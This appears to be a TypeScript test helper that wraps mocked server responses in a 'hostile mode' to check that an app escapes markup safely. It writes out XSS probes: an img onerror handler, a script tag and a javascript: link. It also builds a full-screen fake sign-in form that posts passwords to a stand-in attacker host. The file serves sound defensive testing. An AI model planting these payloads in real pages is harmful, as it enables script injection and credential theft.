// Hostile mode: every text an answer carries for display also carries markup
// that runs script if the app ever inserts it unsafely. A text is for display
// unless its shape says it is an address, a date, a number, a version, a
// picture, a file or a token, or its member is named beside its seed (codes
// and opaque tokens have no shape of their own). A new answer's fields are
// thus marked without being listed anywhere.
import { NOT_DISPLAYED as ACCOUNT_MEMBERS } from './seed/accounts';
import { NOT_DISPLAYED as AUCTION_MEMBERS } from './seed/auctions';
import { NOT_DISPLAYED as LEAVE_MEMBERS } from './seed/leaves';
import { NOT_DISPLAYED as DASHBOARD_MEMBERS } from './seed/dashboards';
import { NOT_DISPLAYED as IDEA_MEMBERS } from './seed/ideas';
import { NOT_DISPLAYED as ATTENDANCE_MEMBERS } from './seed/attendance';
import { NOT_DISPLAYED as NOTIFICATION_MEMBERS } from './seed/notifications';
import { NOT_DISPLAYED as OFFER_MEMBERS } from './seed/offers';
import { NOT_DISPLAYED as ORACLE_MEMBERS } from './seed/oracleTasks';
import { NOT_DISPLAYED as PAYSLIP_MEMBERS } from './seed/payslips';
import { NOT_DISPLAYED as PROJECT_MEMBERS } from './seed/projects';
import { NOT_DISPLAYED as TASK_MEMBERS } from './seed/tasks';

export const HOSTILE_MARKER = '<img src="x" data-hostile="1" onerror="window.__hostile=(window.__hostile||0)+1">';
export const HOSTILE_SCRIPT = '<script>window.__hostile=1</script>';
export const HOSTILE_LINK = '<a href="javascript:window.__hostile=1">more</a>';
// Server-made markup that would take the screen over if it escaped its box:
// a look-alike sign-in over the whole screen posting elsewhere, the shell's
// busy indicator and its own element ids.
export const HOSTILE_TAKEOVER =
  '<div data-hostile-takeover style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
  '<form action="https://evil.example.test/collect" method="post"><input type="password" name="p">' +
  '<button formaction="https://evil.example.test/collect">Sign in</button></form></div>' +
  '<div class="spinner"></div><div id="menu"></div><div id="content"></div><button id="btnWFBack">Back</button>';

const NAMED_NOT_DISPLAYED: ReadonlySet<string> = new Set([
  ...ACCOUNT_MEMBERS,
  ...ATTENDANCE_MEMBERS,
  ...NOTIFICATION_MEMBERS,
  ...ORACLE_MEMBERS,
  ...PAYSLIP_MEMBERS,
  ...PROJECT_MEMBERS,
  ...TASK_MEMBERS,
  ...LEAVE_MEMBERS,
  ...OFFER_MEMBERS,
  ...AUCTION_MEMBERS,
  ...DASHBOARD_MEMBERS,
  ...IDEA_MEMBERS,
]);

// Marking any of these would break the app rather than test it.
const NOT_DISPLAYED_SHAPES: readonly RegExp[] = [
  // an absolute address (http:, https:, capacitor:, ...), query and all
  /^[a-z][a-z\d+.-]*:\/\/\S+$/i,
  // a data address: a picture or a file
  /^data:[\w.+-]+\/[\w.+-]+[;,]\S*$/i,
  // the wire date
  /^\/Date\(-?\d+(?:[+-]\d{4})?\)\/$/,
  // a date in digits, with or without its time: 2025-05-12, 2025/05/12 08:30:00, 12/05/2025, 2025-05-12T08:30:00Z
  /^(?:\d{4}[-/.]\d{1,2}[-/.]\d{1,2}|\d{1,2}[-/.]\d{1,2}[-/.]\d{4})(?:[ T]\d{1,2}:\d{2}(?::\d{2}(?:\.\d+)?)?(?: ?[AP]M)?(?:Z|[+-]\d{2}:?\d{2})?)?$/i,
  // a time of day
  /^\d{1,2}:\d{2}(?::\d{2})?(?: ?[AP]M)?$/i,
  // a number sent as text
  /^[+-]?\d+(?:[.,]\d+)?$/,
  // a dotted version
  /^v?\d+(?:\.\d+){1,3}$/i,
  // base64 without a prefix: a picture, a file or a byte array
  /^(?:[A-Za-z\d+/]{4}){16,}(?:[A-Za-z\d+/]{2}==|[A-Za-z\d+/]{3}=)?$/,
  // a JWT
  /^eyJ[\w-]*\.[\w-]+\.[\w-]*$/,
  // a GUID or a long hex key
  /^\{?[\da-f]{8}-[\da-f]{4}-[\da-f]{4}-[\da-f]{4}-[\da-f]{12}\}?$/i,
  /^[\da-f]{32,}$/i,
  // a page path or a file name
  /^(?:[\w.~-]+\/)*[\w.~-]+\.(?:html?|aspx?|pdf|png|jpe?g|gif|svg|webp|docx?|xlsx?|pptx?|txt|csv|zip|mp4)(?:[?#]\S*)?$/i,
];

// Server-made markup of one element (a news slide): the extras go inside it,
// so the app still sees one element.
const ONE_ELEMENT = /^<([a-z][\w-]*)\b[^>]*>[\s\S]*<\/\1>$/i;

function isDisplayText(key: string | undefined, text: string): boolean {
  // An empty text shows nothing, and often means "none" (no link, no photo).
  if (text === '') return false;
  if (key !== undefined && NAMED_NOT_DISPLAYED.has(key)) return false;
  return !NOT_DISPLAYED_SHAPES.some((shape) => shape.test(text));
}

function hostileText(key: string | undefined, text: string): string {
  if (!isDisplayText(key, text)) return text;
  const element = ONE_ELEMENT.exec(text);
  if (element) {
    const close = `</${element[1] ?? ''}>`;
    return `${text.slice(0, -close.length)}${HOSTILE_MARKER}${HOSTILE_SCRIPT}${HOSTILE_LINK}${HOSTILE_TAKEOVER}${close}`;
  }
  return `${text}${HOSTILE_MARKER}`;
}

/** A copy of the answer with the marker appended to its display texts. */
export function makeHostile(value: unknown, key?: string): unknown {
  if (typeof value === 'string') return hostileText(key, value);
  if (Array.isArray(value)) return value.map((item) => makeHostile(item, key));
  if (value !== null && typeof value === 'object') {
    return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, makeHostile(v, k)]));
  }
  return value;
}
